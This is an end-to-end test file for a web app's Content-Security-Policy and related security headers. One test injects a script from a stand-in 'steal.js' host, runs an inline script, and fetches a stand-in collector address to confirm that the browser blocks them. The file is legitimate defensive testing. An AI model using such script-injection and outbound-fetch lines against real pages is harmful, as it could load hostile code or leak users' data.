// The page runs under the backend's security headers: a Content-Security-Policy that refuses other
// sites' scripts and addresses, yet lets every page of the app work (the shared fixture fails any
// test whose page meets a refusal of the policy).
import { expect, test } from '../support/fixtures';
import { BUILT_IN_RPC_URL } from '../support/world';
import { openOwnProfile, seed, signIn, topPage } from './social-support';

test('the page, its scripts and the action replies carry the security headers', async ({ baseURL }) => {
  const page = await fetch(new URL('/', baseURL));
  const policy = page.headers.get('content-security-policy') ?? '';
  expect(policy).toContain("default-src 'self'");
  expect(policy).toContain("script-src 'self';");
  expect(policy).toContain("frame-ancestors 'none'");
  // the chain address the app was built with, so its wallet reaches the chain
  expect(policy).toMatch(new RegExp(`connect-src 'self'[^;]* ${new URL(BUILT_IN_RPC_URL).origin}`));
  const script = (await page.text()).match(/src="\.\/(assets\/index-[^"]+\.js)"/)?.[1] ?? '';
  const reply = await fetch(new URL('api/Pet/GetPetBreed', baseURL), { method: 'POST', headers: { 'content-type': 'application/json' }, body: '{}' });
  for (const response of [page, await fetch(new URL(script, baseURL)), reply]) {
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
    expect(response.headers.get('x-frame-options')).toBe('DENY');
    expect(response.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
  }
});

test('the policy is enforced: the page cannot load another site\'s script or send to another address', async ({ browser, baseURL }) => {
  // a context of its own: the shared fixture would count the refusals this test makes on purpose
  const context = await browser.newContext({ baseURL });
  try {
    const page = await context.newPage();
    await page.goto('/');
    const refused = await page.evaluate(async () => {
      const directives: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => directives.push(event.effectiveDirective));
      const script = document.createElement('script');
      script.src = 'https://scripts.example/steal.js';
      document.head.append(script);
      const inline = document.createElement('script');
      inline.textContent = 'window.inlineRan = true';
      document.head.append(inline);
      await fetch('https://collector.example/').catch(() => undefined);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { directives, inlineRan: (window as { inlineRan?: boolean }).inlineRan === true };
    });
    expect(refused.inlineRan).toBe(false);
    expect(refused.directives).toEqual(expect.arrayContaining(['script-src-elem', 'connect-src']));
  } finally {
    await context.close();
  }
});

test('the sign-in, home and social pages with photos meet no refusal of the policy', async ({ page, backend }) => {
  const user = { UserName: 'e2e_policy', Password: 'Policy-Walk-9', nfts: [{ NftName: 'Rex Pup' }], socialProfile: { ProfileName: 'Policy Walker' }, posts: [{ PostText: 'At the park', Location: 'Moda' }] };
  await seed(backend, [user]);
  await signIn(page, user);

  await openOwnProfile(page);
  await expect(topPage(page).locator('.social-grid__cell img').first()).toBeVisible();
  await topPage(page).locator('.social-grid__cell').first().tap();
  await expect(topPage(page).getByText('At the park')).toBeVisible();
});
